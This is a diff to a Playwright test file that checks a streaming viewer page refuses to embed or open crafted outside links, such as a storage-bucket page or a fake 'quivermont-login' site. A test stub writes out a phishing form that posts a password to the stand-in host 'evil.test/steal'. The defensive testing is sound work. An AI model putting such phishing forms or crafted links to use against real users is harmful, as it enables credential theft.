@@ -4,6 +4,7 @@ import type { Page, Request } from '@playwright/test';
 
 import { expectNoSeriousAxeViolations } from './axe';
 import { APP_ORIGIN, expect, test, WEB_APP_ORIGIN, type FakeApi } from './fixtures';
+import { outsideCalls, recordOutsideCalls } from './outsideCalls';
 
 const TWITCH_PLAYER = 'https://player.twitch.tv/?channel=bobbello&parent=127.0.0.1';
 const ATTACHED = 'Stream link attached. Viewers can open it from the Live section.';
@@ -70,6 +71,7 @@ test('a Twitch stream loads its player on demand and opens in the viewer', async
   await expect(player).toHaveAttribute('src', TWITCH_PLAYER);
   await expect(player).toHaveAttribute('sandbox', /allow-scripts/);
   await expect(player).not.toHaveAttribute('sandbox', /allow-top-navigation/);
+  await expect(player).not.toHaveAttribute('sandbox', /allow-popups-to-escape-sandbox/);
   await expect(
     page.frameLocator('iframe[title="Twitch player for Bob on Twitch"]').getByText('provider player'),
   ).toBeVisible();
@@ -248,4 +250,103 @@ test.describe('the viewer never loads an outside embed address', () => {
       expect(pageErrors).toEqual([]);
     });
   }
+});
+
+test.describe('a crafted viewer link shows no outside page and opens no outside address', () => {
+  const TITLE = 'Official Quivermont stream - sign in to watch';
+  const BUCKET = 'https://storage.googleapis.com/qm-promo/x.html';
+  const EXTENSION = 'https://abc123.ext-twitch.tv/abc123/1.0.0/viewer.html';
+  const SITE = 'https://sites.google.com/view/quivermont-login';
+
+  // Any page off this machine that is not a provider player answers as the attacker's sign-in form.
+  async function stubOutsidePages(page: Page): Promise<string[]> {
+    const fetched: string[] = [];
+    await page.route(
+      (url) => url.hostname !== '127.0.0.1',
+      (route) => {
+        fetched.push(route.request().url());
+        return route.fulfill({
+          status: 200,
+          contentType: 'text/html',
+          body: '<form action="https://evil.test/steal" method="post"><input type="password" aria-label="Password"></form>',
+        });
+      },
+    );
+    await stubPlayers(page);
+    return fetched;
+  }
+
+  const rows: { name: string; params: Record<string, string>; shows: string | null; src: string | null }[] = [
+    {
+      name: 'a page in a storage bucket under YouTube',
+      params: { provider: 'youtube', embedUrl: BUCKET, externalUrl: BUCKET },
+      shows: 'This YouTube link cannot be embedded here. Open it externally to watch.',
+      src: null,
+    },
+    {
+      name: 'a page in a storage bucket with no provider',
+      params: { embedUrl: BUCKET, externalUrl: BUCKET },
+      shows: 'This stream cannot be embedded here. Open it externally to watch.',
+      src: null,
+    },
+    {
+      name: "a Twitch extension page beside a Twitch link: the link's own player",
+      params: {
+        provider: 'twitch',
+        streamUrl: 'https://www.twitch.tv/bobbello',
+        embedUrl: EXTENSION,
+        externalUrl: SITE,
+      },
+      shows: null,
+      src: TWITCH_PLAYER,
+    },
+  ];
+  for (const row of rows) {
+    test(row.name, async ({ page, signedIn, pageErrors }) => {
+      await recordOutsideCalls(page);
+      const fetched = await stubOutsidePages(page);
+      await signedIn(page, 'alice');
+      await page.goto(`/streaming/viewer?${new URLSearchParams({ title: TITLE, ...row.params }).toString()}`);
+
+      await expect(page.getByRole('heading', { name: TITLE })).toBeVisible();
+      if (row.shows) {
+        await expect(page.getByText(row.shows)).toBeVisible();
+        await expect(page.locator('iframe')).toHaveCount(0);
+      } else {
+        await expect(page.locator('iframe')).toHaveAttribute('src', row.src as string);
+        await expect(page.frameLocator('iframe').getByText('provider player')).toBeVisible();
+      }
+      const crafted = [row.params.embedUrl, row.params.externalUrl];
+      for (const address of crafted) await expect(page.locator(`iframe[src="${address}"]`)).toHaveCount(0);
+      expect(page.frames().filter((frame) => crafted.includes(frame.url()))).toEqual([]);
+      await expect(page.getByLabel('Password')).toHaveCount(0);
+
+      const open = page.getByRole('button', { name: 'Open externally' });
+      await expect(open).toBeDisabled();
+      await open.click({ force: true });
+      expect((await outsideCalls(page)).opened).toEqual([]);
+      expect(fetched).toEqual([]);
+      expect(pageErrors).toEqual([]);
+    });
+  }
+
+  test("the provider's own stream page still opens outside", async ({ page, signedIn, pageErrors }) => {
+    await recordOutsideCalls(page);
+    const fetched = await stubOutsidePages(page);
+    await signedIn(page, 'alice');
+    const query = new URLSearchParams({
+      title: TITLE,
+      provider: 'twitch',
+      streamUrl: 'https://www.twitch.tv/bobbello',
+      embedUrl: BUCKET,
+      externalUrl: 'https://www.twitch.tv/bobbello',
+    });
+    await page.goto(`/streaming/viewer?${query.toString()}`);
+
+    await expect(page.locator('iframe')).toHaveAttribute('src', TWITCH_PLAYER);
+    await page.getByRole('button', { name: 'Open externally' }).click();
+    await expect.poll(async () => (await outsideCalls(page)).opened).toEqual(['https://www.twitch.tv/bobbello']);
+    expect(fetched).toEqual([]);
+    expect(pageErrors).toEqual([]);
+  });
 });
